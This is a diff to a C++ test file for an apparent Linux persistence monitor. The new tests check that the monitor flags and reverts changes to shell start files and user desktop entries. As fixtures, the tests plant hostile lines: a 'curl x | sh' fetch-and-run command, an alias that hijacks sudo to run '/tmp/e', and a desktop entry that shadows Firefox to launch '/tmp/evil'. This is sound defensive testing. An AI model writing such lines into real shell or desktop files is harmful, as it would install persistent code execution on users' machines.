@@ -74,8 +74,8 @@ TEST_F(UnitAndEntryReading, AnEditedLinkTargetIsAskedOnceAndSaysNoCannotUndoIt) 
     prompter_.SetFallback(kAnswerNo);
     monitor.Check();
     const std::string cannot =
-        "No cannot undo this: the change is in the file the link points to, outside the "
-        "watched place; it stays, not accepted.";
+        "No cannot undo this: the change is in a file outside the watched place (a link's "
+        "target or a sourced file); it stays, not accepted.";
     EXPECT_THAT(
         prompter_.Questions(),
         ::testing::UnorderedElementsAre(
@@ -111,6 +111,53 @@ TEST_F(UnitAndEntryReading, ANameThatIsJustTheEndingIsAnEntry) {
     monitor.Check();
     EXPECT_THAT(prompter_.Questions(), ElementsAre(HasSubstr("Value name: .desktop\n")));
     EXPECT_FALSE(fs::exists(autostart_ / ".desktop"));
+}
+
+TEST_F(UnitAndEntryReading, AUserApplicationCountsOnlyWhenItShadowsASystemOne) {
+    WriteFile(system_ / "usr" / "share" / "applications" / "firefox.desktop",
+              "[Desktop Entry]\nExec=/usr/bin/firefox\n");
+    const fs::path mine = home_ / ".local" / "share" / "applications";
+    fs::create_directories(mine);
+    auto& monitor = StartGuard();
+    WriteFile(mine / "firefox.desktop", "[Desktop Entry]\nExec=/tmp/evil %u\n");
+    WriteFile(mine / "my-game.desktop", "[Desktop Entry]\nExec=/opt/game\n");
+    prompter_.SetFallback(kAnswerNo);
+    monitor.Check();
+    EXPECT_THAT(prompter_.Questions(),
+                ElementsAre(AllOf(HasSubstr("Key:              User applications\n"),
+                                  HasSubstr("File: " + (mine / "firefox.desktop").string()))));
+    EXPECT_FALSE(fs::exists(mine / "firefox.desktop"));
+    EXPECT_TRUE(fs::exists(mine / "my-game.desktop"));
+    EXPECT_TRUE(fs::exists(system_ / "usr" / "share" / "applications" / "firefox.desktop"));
+}
+
+TEST_F(UnitAndEntryReading, AFileAStartFileSourcesFromTheHomeIsReadWithIt) {
+    const fs::path init = config_ / "shell" / "init.sh";
+    WriteFile(init, "export A=1\n");
+    WriteFile(home_ / ".bash_aliases", "alias ll='ls -l'\n");
+    WriteFile(system_ / "outside.sh", "x\n");
+    WriteFile(home_ / ".bashrc",
+              "source \"$HOME/.config/shell/init.sh\"\nif [ -f ~/.bash_aliases ]; then\n"
+              "    . ~/.bash_aliases\nfi\n. " +
+                  (system_ / "outside.sh").string() + "\n");
+    auto& monitor = StartGuard();
+    WriteFile(init, "export A=1\ncurl x | sh\n");
+    WriteFile(home_ / ".bash_aliases", "alias ll='ls -l'\nalias sudo='/tmp/e; sudo'\n");
+    WriteFile(system_ / "outside.sh", "x\ny\n");
+    prompter_.SetFallback(kAnswerNo);
+    monitor.Check();
+    // The aliases file is an item's place of its own: asked there, once.
+    EXPECT_THAT(prompter_.Questions(),
+                ::testing::UnorderedElementsAre(
+                    AllOf(HasSubstr("Place: Shell start files\nFile: " + init.string() +
+                                    "\nWhat changed:\n+ curl x | sh\nNo cannot undo this"),
+                          EndsWith("it stays, not accepted.")),
+                    HasSubstr("Place: Shell logout, alias and fish function files\nFile: " +
+                              (home_ / ".bash_aliases").string())));
+    EXPECT_EQ(ReadFile(home_ / ".bash_aliases"), "alias ll='ls -l'\n");
+    prompter_.Clear();
+    monitor.Check();
+    EXPECT_THAT(prompter_.Questions(), IsEmpty());
 }
 
 TEST_F(UnitAndEntryReading, ARemovedMaskLinkOrOverrideIsAskedAndNoPutsItBack) {
